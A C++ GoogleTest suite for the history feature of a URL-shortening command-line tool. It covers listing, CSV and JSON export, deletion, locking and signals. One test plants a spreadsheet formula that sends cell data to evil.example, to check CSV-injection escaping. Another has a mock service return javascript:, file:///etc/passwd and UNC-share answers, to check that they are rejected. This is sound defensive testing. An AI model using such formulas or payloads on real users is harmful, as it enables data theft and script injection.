// quorvel-cli's history: what shorten keeps, and the history command's
// listing, export, delete and clear, each in a history folder of its own.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <csignal>
#include <filesystem>
#include <fstream>
#include <future>
#include <memory>
#include <nlohmann/json.hpp>
#include <thread>

#include "cli/cli_process.h"
#include "cli/echoing_service.h"
#include "history/history_store.h"
#include "support/history_rows.h"
#include "support/loopback_catalogue.h"
#include "support/temp_folder.h"

namespace quorvel::cli::testing {
namespace {

using quorvel::testing::LoopbackCatalogue;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::SizeIs;

// The link expected when these bytes reach the service. They come back percent-encoded behind the
// prefix, so the link itself shows what was sent.
std::string link_for(std::string_view sent_bytes) { return short_link_prefix + percent_encoded(sent_bytes); }

// Runs the program against a local catalogue whose two services echo what they are sent. The
// service is declared before the catalogue, which needs its address. All runs in a test share the
// data folder, so what one run keeps the next can list.
class CliHistory : public ::testing::Test {
 protected:
  // The catalogue option goes in front of the command, so the caller's arguments can start with
  // the command's name.
  CliResult cli(std::vector<std::string> arguments, std::string input = "") {
    arguments.insert(arguments.begin(), {"--catalogue", catalogue.base_address()});
    return run_cli({.arguments = arguments, .input = std::move(input), .environment = environment()});
  }

  // Both folders lie inside the test's own, so neither the user's history nor their settings are
  // read or changed.
  std::vector<std::string> environment() const {
    return {"XDG_DATA_HOME=" + (data.path() / "data").string(),
            "XDG_CONFIG_HOME=" + (data.path() / "config").string()};
  }

  // Follows XDG_DATA_HOME from environment(). Tests also use its parent folder, to see whether
  // anything was made at all or to block it with a file.
  std::filesystem::path history_file() const { return data.path() / "data" / "quorvel" / "history.sqlite3"; }

  // The ASSERT leaves only this helper. The calling test goes on after the failure has been
  // recorded.
  void shorten(std::vector<std::string> addresses) {
    addresses.insert(addresses.begin(), "shorten");
    const CliResult result = cli(addresses);
    ASSERT_EQ(result.exit_status, 0) << result.err;
  }

  EchoingService service;
  LoopbackCatalogue catalogue{{
      {"Getter", "GET", "$Url$", service.address("/s?u="), ""},
      {"Poster", "POST", "url=$Url$", service.address("/p"), "UTF-8"},
  }};
  quorvel::testing::TempFolder data;
};

// Takes one tab-separated column, counted from 0, out of every line printed. For the line
// "7<tab>t<tab>x" and column 1, start moves from 0 to 2 and the next tab is at 3, which gives "t".
// In the last column no tab is found and substr stops at the end of the line. A line needs at
// least as many tabs as the column's number, since a failed search would wrap start round to 0.
std::vector<std::string> field(const CliResult& result, std::size_t column) {
  std::vector<std::string> values;
  for (const std::string& line : result.out_lines()) {
    std::size_t start = 0;
    for (std::size_t skip = 0; skip < column; ++skip) start = line.find('\t', start) + 1;
    values.push_back(line.substr(start, line.find('\t', start) - start));
  }
  return values;
}

TEST_F(CliHistory, ShortenKeepsEachPrintedLinkAndHistoryListsThemNewestFirst) {
  shorten({"http://a/1", "http://b/2"});
  shorten({"--service", "poster", "http://例.cn/Shop"});

  const CliResult listed = cli({"history"});
  EXPECT_EQ(listed.exit_status, 0) << listed.err;
  // Ids grow in the order in which links are kept, across separate runs too, so newest first means
  // falling ids.
  EXPECT_THAT(field(listed, 0), ElementsAre("3", "2", "1"));
  EXPECT_THAT(field(listed, 2), ElementsAre(::testing::StartsWith(short_link_prefix), link_for("http://b/2"),
                                            link_for("http://a/1")));
  EXPECT_THAT(field(listed, 3), ElementsAre("http://例.cn/Shop", "http://b/2", "http://a/1"));
  EXPECT_THAT(field(listed, 4), ElementsAre("Poster", "Getter", "Getter"));
  EXPECT_THAT(field(listed, 1)[0], ::testing::MatchesRegex("[0-9]{4}-[0-9]{2}-[0-9]{2} [0-9:]{8}"));

  // The search ignores case and looks at the address here, and at the service's name in the next
  // line. There two links match "getter" and the limit leaves the newer one.
  EXPECT_THAT(field(cli({"history", "SHOP"}), 3), ElementsAre("http://例.cn/Shop"));
  EXPECT_THAT(field(cli({"history", "getter", "--limit", "1"}), 3), ElementsAre("http://b/2"));

  // With --json each link is an object on a line of its own, so every line is parsed by itself.
  const CliResult json = cli({"history", "--json", "--limit=2"});
  ASSERT_THAT(json.out_lines(), SizeIs(2));
  const auto newest = nlohmann::json::parse(json.out_lines()[0]);
  EXPECT_EQ(newest["id"], 3);
  EXPECT_EQ(newest["long_address"], "http://例.cn/Shop");
  EXPECT_EQ(newest["method"], "POST");
  EXPECT_EQ(newest["verification"], nullptr);
}

TEST_F(CliHistory, NothingIsKeptWhenTheHistoryIsOff) {
  const CliResult flagged = cli({"shorten", "--no-history", "http://a/1"});
  EXPECT_EQ(flagged.exit_status, 0) << flagged.err;
  // The folder is checked and not just the file, because a history that is off should leave no
  // trace on disk.
  EXPECT_FALSE(std::filesystem::exists(history_file().parent_path()));

  // The next run has no flag, so only this setting can be what turns the history off.
  quorvel::testing::write_file(data.path() / "config" / "quorvel" / "quorvel.conf", "history=off\n");
  const CliResult set_off = cli({"shorten", "http://a/1"});
  EXPECT_EQ(set_off.exit_status, 0) << set_off.err;
  EXPECT_FALSE(std::filesystem::exists(history_file().parent_path()));
  const CliResult listed = cli({"history"});
  // A history that is off is an error for the history command, so that it is not mistaken for an
  // empty one.
  EXPECT_EQ(listed.exit_status, 1);
  EXPECT_THAT(listed.err, HasSubstr("history is off"));
}

TEST_F(CliHistory, AHistoryThatCannotBeWrittenIsToldOnceAndStopsNoLink) {
  quorvel::testing::write_file(history_file().parent_path(), "a file where the folder should be");
  const CliResult result = cli({"shorten", "http://a/1", "http://b/2", "http://c/3"});
  EXPECT_EQ(result.exit_status, 0) << result.err;
  EXPECT_THAT(result.out_lines(), SizeIs(3));
  std::size_t told = 0;
  // Counts how often the message appears. Stepping one past each match keeps find from returning
  // the same one for ever. Three links fail to be kept, but one message is expected.
  for (std::size_t at = 0; (at = result.err.find("history is off for this run", at)) != std::string::npos;
       ++at)
    ++told;
  EXPECT_EQ(told, 1u) << result.err;
}

TEST_F(CliHistory, ExportsEverythingAsCsvOrJson) {
  shorten({"http://a/1?x=\"q\",y", "http://b/2"});

  const CliResult csv = cli({"history", "--export", "csv"});
  EXPECT_EQ(csv.exit_status, 0) << csv.err;
  const std::string header = "id,time,short_link,long_address,service,api_path,method,verification\r\n";
  ASSERT_TRUE(csv.out.starts_with(header)) << csv.out;
  // A cell with a comma or a quote is put in quotes, and each quote inside is doubled: x="q",y
  // becomes x=""q"",y within the outer pair.
  EXPECT_THAT(csv.out, HasSubstr(",\"http://a/1?x=\"\"q\"\",y\",Getter,"));
  EXPECT_THAT(csv.out, ::testing::ContainsRegex("\r\n1,[0-9T:-]+Z,"));
  // The header and two links make three lines, each ending in a line feed.
  EXPECT_EQ(std::count(csv.out.begin(), csv.out.end(), '\n'), 3);

  const CliResult json = cli({"history", "--export=json"});
  EXPECT_EQ(json.exit_status, 0) << json.err;
  // An export is a single JSON array, newest first, unlike the line by line output of --json.
  const auto all = nlohmann::json::parse(json.out);
  ASSERT_EQ(all.size(), 2u);
  EXPECT_EQ(all[1]["long_address"], "http://a/1?x=\"q\",y");
  EXPECT_EQ(all[0]["short_link"], link_for("http://b/2"));
}

// A catalogue anyone can serve names the service: its name must not run in a spreadsheet.
TEST_F(CliHistory, CsvCellsNeverStartAFormulaWhereJsonKeepsThemExactly) {
  const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")";
  {
    // The row is put in through the store itself, so that several columns can start with a risky
    // character. The block closes the store before the program opens the same file.
    history::Store store(history_file());
    ASSERT_TRUE(
        store.add({1, "@SUM(1,2)", "https://s.example/1", formula, "+api", "-GET", "\tmatches"}).ok());
  }
  const CliResult csv = cli({"history", "--export", "csv"});
  EXPECT_EQ(csv.exit_status, 0) << csv.err;
  // A cell that starts with =, @, +, - or a tab gets an apostrophe in front, and quoting comes
  // after that, so the apostrophe stands inside the quotes. The short link starts with an h and
  // stays as it is.
  EXPECT_THAT(
      csv.out,
      ::testing::EndsWith(
          ",https://s.example/1,\"'@SUM(1,2)\","
          "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"open\"\")\",'+api,'-GET,'\tmatches\r\n"));

  const auto all = nlohmann::json::parse(cli({"history", "--export=json"}).out);
  ASSERT_EQ(all.size(), 1u);
  EXPECT_EQ(all[0]["long_address"], "@SUM(1,2)");
  EXPECT_EQ(all[0]["service"], formula);
  EXPECT_EQ(all[0]["verification"], "\tmatches");
}

TEST_F(CliHistory, DeletesOneLinkOrClearsAll) {
  shorten({"http://a/1", "http://b/2", "http://c/3"});

  EXPECT_EQ(cli({"history", "--delete", "2"}).exit_status, 0);
  const CliResult again = cli({"history", "--delete", "2"});
  EXPECT_EQ(again.exit_status, 1);
  EXPECT_THAT(again.err, HasSubstr("no link with id 2"));
  // Deleting leaves the other ids alone: 3 and 1 keep their numbers.
  EXPECT_THAT(field(cli({"history"}), 0), ElementsAre("3", "1"));

  const CliResult unasked = cli({"history", "--clear"});
  // Without --yes the clear is refused as a usage error, and both remaining links must still be
  // listed.
  EXPECT_EQ(unasked.exit_status, 2);
  EXPECT_THAT(unasked.err, HasSubstr("--yes"));
  EXPECT_THAT(cli({"history"}).out_lines(), SizeIs(2));

  const CliResult cleared = cli({"history", "--clear", "--yes"});
  EXPECT_EQ(cleared.exit_status, 0) << cleared.err;
  EXPECT_TRUE(cli({"history"}).out_lines().empty());
}

TEST_F(CliHistory, ADamagedFileIsMovedAsideAndTheLinkStillPrinted) {
  quorvel::testing::write_file(history_file(), "this is no database, but keep it");
  const CliResult result = cli({"shorten", "http://a/1"});
  EXPECT_EQ(result.exit_status, 0);
  EXPECT_THAT(result.out_lines(), ElementsAre(link_for("http://a/1")));
  // The old file is renamed and the user is told its new name. A fresh history takes its place,
  // and the link from this same run is already in it.
  EXPECT_THAT(result.err_lines(), ::testing::Contains(HasSubstr("history.sqlite3.damaged-")));
  EXPECT_THAT(field(cli({"history"}), 3), ElementsAre("http://a/1"));
}

TEST_F(CliHistory, TwoBatchesAtOnceKeepEveryLinkOnce) {
  // Starts a run that reads 15 addresses from its input. The lambda copies the input because the
  // thread outlives this call.
  const auto batch = [this](const std::string& name) {
    std::string input;
    for (int n = 0; n < 15; ++n) input += "http://" + name + "/" + std::to_string(n) + "\n";
    return std::async(std::launch::async, [this, input] { return cli({"shorten"}, input); });
  };
  auto first = batch("first");
  auto second = batch("second");
  EXPECT_EQ(first.get().exit_status, 0);
  EXPECT_EQ(second.get().exit_status, 0);
  // The limit is set well above the 30 links expected, so the listing cannot cut any off.
  const CliResult listed = cli({"history", "--limit", "100"});
  std::vector<std::string> addresses = field(listed, 3);
  std::sort(addresses.begin(), addresses.end());
  EXPECT_EQ(addresses.size(), 30u);
  // With equal addresses side by side after the sort, unique returns the end only if there was
  // nothing to drop. Together with the count of 30, that means no link was lost or kept twice.
  EXPECT_EQ(std::unique(addresses.begin(), addresses.end()), addresses.end());
}

// A service may answer a script, a file or a share's name where a link belongs.
TEST_F(CliHistory, AnAnswerThatIsNoWebAddressIsAFailureNeitherPrintedNorKept) {
  // Each answer is a well-formed reply with status 200, and only the link in it is wrong, so the
  // refusal must come from looking at the link itself.
  const quorvel::testing::LoopbackServer hostile([](const quorvel::testing::RecordedRequest& request) {
    const std::string word = request.target.starts_with("/script") ? "javascript:alert(1)"
                             : request.target.starts_with("/file") ? "file:///etc/passwd"
                                                                   : "\\\\server\\share";
    return quorvel::testing::ScriptedReply{
        quorvel::testing::http_reply(200, "OK", nlohmann::json{{"shorturl", word}}.dump())};
  });
  const LoopbackCatalogue answers{{
      {"Script", "GET", "$Url$", hostile.base_url() + "/script?u=", ""},
      {"File", "GET", "$Url$", hostile.base_url() + "/file?u=", ""},
      {"Share", "GET", "$Url$", hostile.base_url() + "/share?u=", ""},
  }};
  for (const char* service : {"Script", "File", "Share"}) {
    SCOPED_TRACE(service);
    // Called directly because cli() would name the fixture's own catalogue. The environment is the
    // same, so the listing after the loop reads the history these runs would have written to.
    const CliResult result = run_cli(
        {.arguments = {"--catalogue", answers.base_address(), "shorten", "--service", service, "http://a/1"},
         .environment = environment()});
    EXPECT_EQ(result.exit_status, 1);
    EXPECT_EQ(result.out, "");
    EXPECT_THAT(result.err, HasSubstr("the service answered something that is not a web address"));
  }
  EXPECT_TRUE(cli({"history"}).out_lines().empty());
}

// Another program holds the history's write lock past the busy timeout of the
// opening and of the first write after it: the links wait and are kept once it
// lets go, and nothing is said.
TEST_F(CliHistory, LinksHeldBackByAnotherProgramAreKeptOnceItLetsGo) {
  // This first run makes the history file, so there is a database to lock. Its link is the extra
  // one in the count of 21 at the end.
  shorten({"http://a/0"});
  auto other_program = std::make_unique<quorvel::testing::HeldWriteLock>(history_file());
  auto letting_go = std::async(std::launch::async, [&other_program] {
    std::this_thread::sleep_for(std::chrono::milliseconds(11'000));
    other_program->release();
  });
  std::vector<std::string> addresses{"shorten"};
  for (int n = 1; n <= 20; ++n) addresses.push_back("http://a/" + std::to_string(n));
  const CliResult result = cli(addresses);
  // Waits for the thread before going on, since it uses other_program by reference.
  letting_go.get();
  EXPECT_EQ(result.exit_status, 0);
  EXPECT_THAT(result.out_lines(), SizeIs(20));
  EXPECT_EQ(result.err, "");
  EXPECT_THAT(cli({"history", "--limit", "100"}).out_lines(), SizeIs(21));
}

// A run ended by a signal while the history is busy still keeps every link it printed.
TEST_F(CliHistory, ARunEndedBySigtermOrSighupKeepsEveryPrintedLink) {
  shorten({"http://a/0"});
  // Counts the link just kept. Each round adds three, so the listing must show 4 links and then 7.
  int kept = 1;
  for (const int signal_number : {SIGTERM, SIGHUP}) {
    SCOPED_TRACE(signal_number);
    auto other_program = std::make_unique<quorvel::testing::HeldWriteLock>(history_file());
    auto letting_go = std::async(std::launch::async, [&other_program] {
      std::this_thread::sleep_for(std::chrono::milliseconds(2000));
      other_program->release();
    });
    // The signal comes after 1000 ms, while the lock is held until about 2000 ms, so the run has
    // to outlast the lock to keep its links. The input is held open, or the run could reach its
    // end and exit before the signal.
    const CliResult result = run_cli({.arguments = {"--catalogue", catalogue.base_address(), "shorten"},
                                      .input = "http://b/1\nhttp://b/2\nhttp://b/3\n",
                                      .hold_input_open = true,
                                      .environment = environment(),
                                      .interrupt_after = std::chrono::milliseconds(1000),
                                      .interrupt_signal = signal_number});
    letting_go.get();
    // The status follows the shell's custom of 128 plus the signal's number: 143 for SIGTERM, 129
    // for SIGHUP.
    EXPECT_EQ(result.exit_status, 128 + signal_number) << result.err;
    EXPECT_THAT(result.out_lines(), SizeIs(3));
    kept += 3;
    EXPECT_THAT(cli({"history", "--limit", "100"}).out_lines(), SizeIs(kept));
  }
}

TEST_F(CliHistory, UsageErrors) {
  const std::vector<std::vector<std::string>> cases = {
      {"history", "--export", "xml"},
      {"history", "--delete", "x"},
      {"history", "--limit", "0"},
      {"history", "--clear", "--delete", "1"},
      {"history", "a", "b"},
      {"history", "a", "--export", "csv"},
      {"shorten", "--limit", "3", "http://a/"},
      {"history", "--yes"},
  };
  // The cases cover bad values, actions that exclude each other, a second search word, a search
  // joined to an export, and options without the command or action they belong to. All must end
  // with 2, which sets them apart from the 1 of a run that failed.
  for (const auto& arguments : cases) {
    const CliResult result = cli(arguments);
    EXPECT_EQ(result.exit_status, 2) << ::testing::PrintToString(arguments) << result.err;
  }
}

}  // namespace
}  // namespace quorvel::cli::testing
